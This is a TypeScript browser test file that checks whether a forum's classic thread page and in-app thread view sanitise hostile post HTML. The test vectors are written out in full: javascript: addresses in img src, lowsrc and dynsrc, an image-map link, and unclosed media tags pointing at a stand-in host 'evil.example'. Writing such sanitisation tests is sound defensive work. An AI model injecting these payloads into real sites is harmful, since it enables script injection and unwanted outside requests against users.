/**
 * Hostile post HTML as the main post's message, on the classic thread page and on the
 * thread-detail app's main-post route: no tap on a post link leaves the page, no script
 * address reaches a `src`, and nothing asks a host outside the fixtures' for anything.
 */
import { afterEach, describe, expect, it } from 'vitest'
import * as settings from '../mode/common/settings'
import {
  CLASSIC_THREAD_PAGE,
  FORUM_FID,
  FORUM_TID,
  classicThreadScenario,
} from '../harness/pages/classic-thread'
import { baseViewPath, threadConfig, THREAD_IN_APP } from '../harness/pages/thread-detail'
import { changeAnswer, openPage, waitForPageGlobal, type OpenedPage } from './support'

const FOREIGN_HOST = 'evil.example'
const PICTURE = `https://${settings.attachmentHost}/forum/202501/04/vector_300x200-.jpg`

/**
 * Pictures and links go first in the message, so they are on the first screen; unclosed markup
 * goes last, where only what follows the post could fall into it.
 */
const VECTORS: [string, string, 'first' | 'last'][] = [
  [
    'an image map whose area links off the app',
    `<p><img src='${PICTURE}' usemap='#zm' alt=''><map name="zm"><area shape="rect" coords="0,0,2000,2000" href="https://${FOREIGN_HOST}/area"></map></p>`,
    'first',
  ],
  ['a script address as the picture', '<p><img src="javascript:alert(1)"></p>', 'first'],
  [
    'a script address among the src-like attributes',
    `<p><img src="${PICTURE}" lowsrc="javascript:alert(2)"></p><p><img dynsrc="javascript:alert(3)"></p>`,
    'first',
  ],
  ['an unclosed poster address', `<p>文</p><video poster="//${FOREIGN_HOST}/poster?`, 'last'],
  ['an unclosed source address', `<p>文</p><video><source src="//${FOREIGN_HOST}/source?`, 'last'],
  ['an unclosed picture address', `<p>文</p><img src='//${FOREIGN_HOST}/picture?`, 'last'],
]

let opened: OpenedPage | undefined

afterEach(async () => {
  await opened?.close()
  opened = undefined
})

type Place = (typeof VECTORS)[number][2]

function withVector(vector: string, place: Place) {
  return (answer: Record<string, unknown>) => {
    const post = answer.owner_thread as Record<string, unknown>
    const message = String(post.message)
    post.message = place === 'first' ? `${vector}${message}` : `${message}${vector}`
  }
}

async function openClassic(vector: string, place: Place): Promise<OpenedPage> {
  const scenario = classicThreadScenario(FORUM_FID, FORUM_TID)
  opened = await openPage(CLASSIC_THREAD_PAGE, scenario, { waitUntil: 'domcontentloaded' })
  await changeAnswer(opened.page, scenario, '/api/app/getThreadView', withVector(vector, place))
  await opened.page.reload()
  await opened.page.locator('#comment').waitFor()
  return opened
}

async function openApp(vector: string, place: Place): Promise<OpenedPage> {
  opened = await openPage(baseViewPath('1024', '2000101'), THREAD_IN_APP)
  await changeAnswer(
    opened.page,
    THREAD_IN_APP,
    '/api/app/getThreadView',
    withVector(vector, place),
  )
  await waitForPageGlobal(opened.page, 'getThreadView')
  await opened.callJsMethod('getThreadView', threadConfig('1024', '2000101'))
  await opened.page.locator('.main-content').waitFor()
  return opened
}

/** Taps every link-bearing element of the post, then gives the pictures time to load. */
async function tapLinksAndSettle(page: OpenedPage, content: string): Promise<void> {
  await page.page.evaluate((selector) => {
    for (const link of document.querySelectorAll<HTMLElement>(`${selector} :is(a, area)`)) {
      link.click()
    }
  }, content)
  await page.page.waitForTimeout(600)
}

/** What got through: script addresses in any `src`, foreign requests, a page that moved. */
async function leaks(page: OpenedPage, startUrl: string) {
  const scriptSources = await page.page.evaluate(() =>
    [...document.querySelectorAll('[src]')]
      .map((element) => element.getAttribute('src') ?? '')
      .filter((src) => /^\s*javascript:/i.test(src)),
  )
  return {
    scriptSources,
    foreign: page.requests
      .map((request) => request.url)
      .filter((url) => url.includes(FOREIGN_HOST)),
    moved: page.page.url() !== startUrl,
  }
}

const NONE = { scriptSources: [], foreign: [], moved: false }

describe.each<[string, (vector: string, place: Place) => Promise<OpenedPage>, string]>([
  ['the classic thread page', openClassic, '#comment'],
  ['the thread-detail app', openApp, '.main-content'],
])('post HTML vectors on %s', (_page, open, content) => {
  it.each(VECTORS)('let nothing through with %s', async (_label, vector, place) => {
    const page = await open(vector, place)
    const startUrl = page.page.url()
    await tapLinksAndSettle(page, content)
    expect(await leaks(page, startUrl)).toEqual(NONE)
  })
})
